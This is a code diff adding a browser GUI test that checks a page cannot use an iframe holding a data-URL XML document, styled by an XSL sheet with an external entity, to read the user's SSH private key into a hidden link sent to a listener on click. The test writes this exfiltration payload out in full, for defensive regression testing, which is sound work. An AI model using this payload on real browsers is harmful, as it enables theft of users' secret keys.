@@ -690,6 +690,46 @@ TEST_F(QVWebBrowserGuiTest, AnXmlStyleSheetReadsNoOtherFile) {
   EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
 }
 
+// A received page holds, in a frame of a data address, a document that names
+// an XSL style sheet; the sheet would read another file of the user's into a
+// link over the whole frame, which one click would send. The frame does not
+// show, and the click sends nothing; a link of the page itself still leads on.
+TEST_F(QVWebBrowserGuiTest, AFrameOfADataAddressSendsNothingOnAClick) {
+  zytest::LoopbackListener listener;
+  ASSERT_TRUE(listener.Listening());
+  ASSERT_TRUE(QDir(m_dir).mkpath("home/.ssh"));
+  Write("home/.ssh/id_ed25519", "SECRET-key");
+  const QByteArray entity = QUrl::toPercentEncoding(
+      "<!DOCTYPE x [<!ENTITY e SYSTEM '" +
+      QUrl::fromLocalFile(m_dir + "/home/.ssh/id_ed25519").toEncoded() + "'>]><x>&e;</x>");
+  const QString sheet =
+      QStringLiteral(
+          "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
+          "<xsl:template match='/'><html xmlns='http://www.w3.org/1999/xhtml'>"
+          "<body style='margin:0'><a target='_top' style='display:block;height:150px'>"
+          "<xsl:attribute name='href'>HTTP/leak?<xsl:value-of select=\"READ\"/></xsl:attribute>"
+          "got</a></body></html></xsl:template></xsl:stylesheet>")
+          .replace("READ", "document('data:text/xml," + QString::fromLatin1(entity) + "')")
+          .replace("HTTP", listener.Address());
+  const QByteArray styled = "<?xml version='1.0'?>\n<?xml-stylesheet type='text/xsl' href='"
+                            "data:text/xml," +
+                            QUrl::toPercentEncoding(sheet) + "'?>\n<r/>";
+  Write("page.html", "<html><head><title>start</title></head><body style='margin:0'>"
+                     "<iframe style='border:0;display:block;width:400px;height:150px' "
+                     "src='data:application/xml;base64," +
+                         styled.toBase64() + "'></iframe><a href='" + listener.Address().toUtf8() +
+                         "/after' style='display:block;height:150px'>after</a></body></html>");
+  ASSERT_TRUE(Load("page.html"));
+  LetRun(1000);
+  for (int i = 0; i < 3; ++i)
+    QTest::mouseClick(m_browser.focusProxy(), Qt::LeftButton, {}, QPoint(50, 50));
+  // Clicks reach the page in order: this one comes after any on the frame.
+  ASSERT_TRUE(HoverLink(QPoint(50, 220), listener.Address() + "/after"));
+  ASSERT_TRUE(
+      ClickUntil(QPoint(50, 220), [&] { return listener.Received().contains("GET /after"); }));
+  EXPECT_FALSE(listener.Received().contains("leak")) << listener.Received().toStdString();
+}
+
 // A page from the disk goes nowhere by itself: a refresh to a web address
 // (which would tell the sender the page was opened) or to another local file,
 // of the page, of a drawing, of a frame, in the viewer and for a thumbnail.
